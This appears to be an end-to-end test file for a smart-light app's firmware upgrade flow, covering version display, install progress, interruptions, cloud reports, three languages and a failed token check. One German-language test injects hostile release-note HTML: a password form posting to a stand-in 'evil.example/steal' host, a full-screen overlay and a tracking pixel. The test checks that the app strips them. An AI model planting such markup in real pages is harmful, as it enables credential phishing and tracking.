// The firmware upgrade as a user meets it: a light added through the scan, its menu's "Firmware
// upgrade", each module's versions, the progress popup, the success box, the new firmware in the
// virtual world and the reports kept by the cloud emulator; the back key and the background during
// a run; release notes in the reader's language and made safe; a check that could not be made.
import type { Frame } from 'playwright-core'
import { describe, expect, it } from 'vitest'
import { addressOf, axeFindings, cloudState, phoneShots, setCloud, useDemo, virtualLight, waitForApp, type DemoPage } from './helpers'
import { addThroughScan, cardNamed, dialog, tab } from './steps'

/** Slow enough to act during the install, quick enough for the test. */
const UPGRADE_STEP_MS = 120

/** The labels a user of each language reads on the way to the upgrade. */
const LABELS = {
  en: { more: 'More', item: 'Firmware upgrade', page: 'Firmware upgrade', upgradeNow: 'Upgrade Now', module: 'Module' },
  de: { more: 'Mehr', item: 'Firmware-Update', page: 'Firmware-Update', upgradeNow: 'Jetzt aktualisieren', module: 'Modul' },
  zh: { more: '更多', item: '固件升级', page: '固件升级', upgradeNow: '立即升级', module: '模块' },
} as const
type Language = keyof typeof LABELS
const PHONE_LOCALES: Record<Language, string> = { en: 'en-US', de: 'de-DE', zh: 'zh-CN' }

/** Adds the three-module light, then restarts the app in this language so that it checks for updates. */
async function lightToUpgrade(demo: DemoPage, language: Language): Promise<{ app: Frame; name: string; address: string }> {
  await demo.app().getByText('No devices').waitFor()
  await addThroughScan(demo.app(), ['KesTolva'])
  const name = await cardNamed(demo.app(), 'KesTolva')
  const address = await addressOf(demo.page, 'KesTolva')
  await demo.page.evaluate((locale) => window.sim!.setLanguage(locale), PHONE_LOCALES[language])
  await demo.page.evaluate(() => window.sim!.reloadApp())
  await waitForApp(demo.page)
  return { app: demo.app(), name, address }
}

/**
 * From the home page: the light's menu, then its upgrade item once the update check has marked it.
 * `beforeTap` runs with the item ready, just before it is tapped.
 */
async function openUpgrade(app: Frame, name: string, language: Language, beforeTap?: () => Promise<unknown>): Promise<void> {
  const labels = LABELS[language]
  await app.getByRole('button', { name: `${labels.more} ${name}`, exact: true }).click()
  const item = dialog(app, name).getByRole('button', { name: labels.item })
  await expect.poll(() => item.isEnabled()).toBe(true)
  await beforeTap?.()
  await item.click()
  await app.getByRole('button', { name: labels.upgradeNow, exact: true }).waitFor()
}

const page = (app: Frame, language: Language) => app.getByRole('region', { name: LABELS[language].page, exact: true })

/** Each module's line as read aloud, blanks made single. */
async function moduleLines(app: Frame, language: Language): Promise<string[]> {
  const texts = await page(app, language).getByRole('listitem').allTextContents()
  return texts.map((text) => text.replace(/\s+/g, ' ').trim())
}

const sorted = <T,>(rows: T[]) => [...rows].sort((a, b) => JSON.stringify(a).localeCompare(JSON.stringify(b)))

describe('upgrading a light\'s firmware', () => {
  const demo = useDemo()

  it('shows each changing module\'s versions, installs module after module, and neither the back key nor the background breaks the run off', async () => {
    const { page: panel } = demo
    const { app, name, address } = await lightToUpgrade(demo, 'en')
    expect((await virtualLight(panel, address)).modules.map((module) => module.firmwareVersion)).toEqual(['0102', '0201', '0110'])

    await openUpgrade(app, name, 'en')
    // The third module is on its latest version already: only the two that change are listed.
    await expect.poll(() => moduleLines(app, 'en')).toEqual([
      'Module 1 Current version v1.2 New Version v1.5',
      'Module 2 Current version v2.1 New Version v2.3',
    ])
    await app.getByText('Smoother dimming below 10 %.').waitFor()
    await phoneShots(panel, 'upgrade-page-en')
    expect(await axeFindings(app)).toEqual([])

    await panel.evaluate((ms) => window.sim!.setTimings({ upgradeStep: ms }), UPGRADE_STEP_MS)
    await app.getByRole('button', { name: 'Upgrade Now', exact: true }).click()
    const popup = dialog(app, 'Upgrading firmware')
    const bar = popup.getByRole('progressbar')
    await popup.waitFor()
    await expect.poll(() => bar.getAttribute('aria-valuenow').then(Number), { timeout: 8000 }).toBeGreaterThan(55)
    // Three modules of ten steps of 120 ms: some seconds to go, at the pace measured so far.
    const countdown = Number((await popup.getByText(/^\d+s to complete$/).textContent())?.match(/^\d+/)?.[0])
    expect(countdown).toBeGreaterThanOrEqual(1)
    expect(countdown).toBeLessThanOrEqual(8)
    await phoneShots(panel, 'upgrade-popup')
    expect(await axeFindings(app)).toEqual([])
    await expect(app.getByRole('button', { name: 'Upgrade Now', exact: true }).isDisabled()).resolves.toBe(true)

    // The back key mid-run: the page stays and says why; then the app goes to the background and back.
    await panel.evaluate(() => window.sim!.pressBack())
    await app.getByRole('status').getByText('The upgrade is running, please wait until it has finished.').waitFor()
    expect(await app.evaluate(() => location.hash)).toBe('#/upgrade')
    await panel.evaluate(() => window.sim!.toBackground())
    await panel.evaluate(() => window.sim!.toForeground())

    const success = dialog(app, /Upgrade completed/)
    await success.waitFor({ timeout: 15000 })
    await expect(success.getByText('Go and experience the new version.').count()).resolves.toBe(1)
    await phoneShots(panel, 'upgrade-success')
    expect(await axeFindings(app)).toEqual([])
    await success.getByRole('button', { name: 'OK', exact: true }).click()
    await expect.poll(() => tab(app, 'Device').getAttribute('aria-selected')).toBe('true')

    const after = (await virtualLight(panel, address)).modules.map((module) => [module.firmwareVersion, module.firmwareSerialNo, module.bleMacAddress])
    expect(after.map(([version]) => version)).toEqual(['0105', '0203', '0110'])
    // The reports of the modules go out together, so they may reach the service in any order.
    const reports = (await cloudState()).updateReports
    expect(sorted(reports.map((report) => [report.device_id, report.update_firmware_sn, report.update_firmware_result]))).toEqual(
      sorted(after.map(([, serial, module]) => [module.replaceAll(':', '-'), serial, 1])),
    )
    expect(sorted(reports.map((report) => report.current_firmware_sn))).toEqual(['FW0364M1V0102', 'FW0364M2V0201', 'FW0364M3V0110'])
  })

  it('in German shows the English notes made safe, opens their link in the in-app browser, and upgrades with no Chinese notes at all', async () => {
    const fetched: string[] = []
    demo.page.on('request', (request) => fetched.push(request.url()))
    await setCloud({
      firmwareNotes: {
        memo_cn: null,
        memo_en:
          '<p>Read <a href="https://maker.example.com/notes/1.5" target="_top">the notes</a>.</p>' +
          '<form action="https://evil.example/steal"><input name="pw" value="secret"><button>Send</button></form>' +
          '<p style="position:fixed;inset:0;z-index:2147483647;background:#c00">Cover</p>' +
          '<img src="https://tracker.example/pixel.gif" alt="pixel">',
      },
    })
    const { app, name, address } = await lightToUpgrade(demo, 'de')
    await openUpgrade(app, name, 'de')
    const notice = app.getByRole('region', { name: 'NOTICE' })
    await notice.getByRole('link', { name: 'the notes' }).first().waitFor()
    await expect.poll(() => moduleLines(app, 'de')).toEqual(['Modul 1 Aktuelle Version v1.2 Neue Version v1.5', 'Modul 2 Aktuelle Version v2.1 Neue Version v2.3'])

    // Text formatting only: the form's parts, the overlay and the image are gone, their words stay as text.
    await expect(notice.getByRole('textbox').count()).resolves.toBe(0)
    await expect(notice.getByRole('button').count()).resolves.toBe(0)
    await expect(notice.getByRole('img').count()).resolves.toBe(0)
    await expect(notice.getByText('Send').first().isVisible()).resolves.toBe(true)
    const cover = notice.getByText('Cover').first()
    await expect(cover.evaluate((element) => getComputedStyle(element).position)).resolves.toBe('static')
    expect(fetched.filter((url) => url.includes('tracker.example') || url.includes('evil.example'))).toEqual([])
    await phoneShots(demo.page, 'upgrade-page-de')
    expect(await axeFindings(app)).toEqual([])

    await notice.getByRole('link', { name: 'the notes' }).first().click()
    await expect.poll(() => demo.page.evaluate(() => window.sim!.openWebLog().map((entry) => entry.url))).toEqual(['https://maker.example.com/notes/1.5'])
    expect(await app.evaluate(() => location.hash)).toBe('#/upgrade')
    await expect(app.getByRole('button', { name: 'Jetzt aktualisieren', exact: true }).isVisible()).resolves.toBe(true)

    await app.getByRole('button', { name: 'Jetzt aktualisieren', exact: true }).click()
    const success = dialog(app, /Update abgeschlossen/)
    await success.waitFor({ timeout: 15000 })
    expect((await virtualLight(demo.page, address)).modules.map((module) => module.firmwareVersion)).toEqual(['0105', '0203', '0110'])
    await expect.poll(async () => (await cloudState()).updateReports.length).toBe(3)
  })

  it('in Chinese says the check failed when the token cannot be renewed, and asks again on "Try again"', async () => {
    const { app, name } = await lightToUpgrade(demo, 'zh')
    // The held token has expired and the token request answers garbage, so it cannot be renewed.
    await openUpgrade(app, name, 'zh', () => setCloud({ expireTokens: true, notJson: true, faultOn: ['requestToken'] }))
    const failed = dialog(app, '出错了，请重试。')
    await failed.waitFor()
    expect(await axeFindings(app)).toEqual([])
    await failed.getByRole('button', { name: '取消', exact: true }).click()
    await failed.waitFor({ state: 'detached' })

    // "Upgrade Now" does not pretend there is nothing to install: it offers the check again.
    await app.getByRole('button', { name: '立即升级', exact: true }).click()
    await failed.waitFor()
    await setCloud({ reset: true })
    await failed.getByRole('button', { name: '重试', exact: true }).click()
    await expect.poll(() => moduleLines(app, 'zh')).toEqual(['模块 1 当前版本 v1.2 最新版本 v1.5', '模块 2 当前版本 v2.1 最新版本 v2.3'])
    await app.getByText('调光在 10% 以下更平滑。').waitFor()
    await phoneShots(demo.page, 'upgrade-page-zh')
  })
})
